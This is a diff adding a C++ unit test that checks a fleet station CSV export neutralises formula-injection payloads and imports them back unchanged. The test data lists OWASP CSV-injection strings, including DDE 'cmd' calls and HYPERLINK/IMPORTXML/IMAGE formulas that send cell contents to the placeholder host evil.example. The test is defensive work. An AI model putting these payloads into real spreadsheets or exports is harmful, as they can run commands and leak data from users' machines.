@@ -2,6 +2,7 @@
 
 #include "fleet/csv_reader.h"
 #include "fleet/fleet_change.h"
+#include "fleet/station_csv.h"
 #include "lib/lib_tr.h"
 #include "lib/lib_xml.h"
 #include "station/station.h"
@@ -10,6 +11,7 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <cctype>
 #include <string>
 #include <vector>
@@ -368,6 +370,99 @@ TEST_F(StationImport, TakesTheFormulaMarkOfTheExportAway) {
     // an apostrophe the export did not put there stays
     EXPECT_EQ(value(2, 3), "'plain");
     EXPECT_EQ(value(2, 9), "'+41");
+}
+
+TEST_F(StationImport, AnExportOfFormulaPayloadsRunsNoneAndImportsBackAsWritten) {
+    // the payloads of the OWASP list of CSV injection, and texts that only look alike
+    const std::vector<std::string> payloads = {
+        "=cmd|' /C calc'!A0",
+        "=cmd|' /C notepad'!'A1'",
+        "=HYPERLINK(\"http://evil.example/?leak=\"&A1&A2, \"Error: please click\")",
+        "@SUM(1+9)*cmd|' /C calc'!A0",
+        "+1+cmd|' /C calc'!A0",
+        "-2+3+cmd|' /C calc'!A0",
+        "=10+20+cmd|' /C calc'!A0",
+        "+cmd|' /C calc'!A0",
+        "-cmd|' /C calc'!A0",
+        "@cmd|' /C calc'!A0",
+        "=DDE(\"cmd\";\"/C calc\";\"!A0\")A0",
+        "=IMPORTXML(CONCAT(\"http://evil.example/?v=\", CONCATENATE(A2:E2)), \"//a/a10\")",
+        "=IMAGE(\"https://evil.example/x.png\")",
+        "=1+2\";=1+2",
+        "\t=1+2",
+        "\r=1+2",
+        "'=1+2",
+        "''-1+1",
+        "-1.5+cmd|' /C calc'!A0",
+        "+41.",
+        "-",
+        // not formulas: written as they are
+        "\"=2+5+cmd|' /C calc'!A0\"",
+        "%0A-3+3+cmd|' /C calc'!A0",
+        "+41790000001",
+        "-1.5",
+        "a=b",
+    };
+    auto escaped = [](const std::string& text) {
+        std::string out;
+        for (char c : text) {
+            switch (c) {
+            case '"':
+                out += "&quot;";
+                break;
+            case '&':
+                out += "&amp;";
+                break;
+            case '<':
+                out += "&lt;";
+                break;
+            case '\t':
+                out += "&#9;";
+                break;
+            case '\r':
+                out += "&#13;";
+                break;
+            default:
+                out += c;
+            }
+        }
+        return out;
+    };
+    std::string xml = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\r\n<SETUP><STATIONS>";
+    for (size_t i = 0; i < payloads.size(); ++i)
+        xml +=
+            "<STATION id=\"" + std::to_string(i + 1) + "\" description=\"" + escaped(payloads[i]) + "\" />";
+    xml += "</STATIONS></SETUP>";
+    myXMLdocument document(nullptr);
+    ASSERT_NE(document.load_text(xml.data(), xml.size(), "payloads.xml"), nullptr) << document.error();
+    const std::string exported = station_csv_text(document);
+
+    const csv_table table = read_csv(exported);
+    ASSERT_EQ(table.rows.size(), payloads.size() + 1);
+    const std::vector<std::string>& header = table.rows[0].fields;
+    const size_t description =
+        static_cast<size_t>(std::find(header.begin(), header.end(), "Description") - header.begin());
+    ASSERT_LT(description, header.size());
+    for (size_t i = 0; i < payloads.size(); ++i) {
+        SCOPED_TRACE(payloads[i]);
+        const std::string& cell = table.rows[i + 1].fields.at(description);
+        const bool formula = i < payloads.size() - 5;
+        EXPECT_EQ(cell, formula ? "'" + payloads[i] : payloads[i]);
+        ASSERT_FALSE(cell.empty());
+        if (cell != "+41790000001" && cell != "-1.5")
+            EXPECT_EQ(std::string("=+-@\t\r").find(cell[0]), std::string::npos);
+    }
+
+    station_import_plan planned = plan_station_import(exported, parse("<STATIONS/>"), xml_encoding::utf8);
+    ASSERT_EQ(planned.error, "");
+    ASSERT_EQ(planned.additions.size(), payloads.size());
+    for (size_t i = 0; i < payloads.size(); ++i) {
+        SCOPED_TRACE(payloads[i]);
+        std::string back = "(none)";
+        for (const import_value& v : planned.additions[i].values)
+            if (v.column == 3) back = v.bytes;
+        EXPECT_EQ(back, payloads[i]);
+    }
 }
 
 TEST_F(StationImport, UndoRestoresTheBytesAndRedoImportsAgain) {
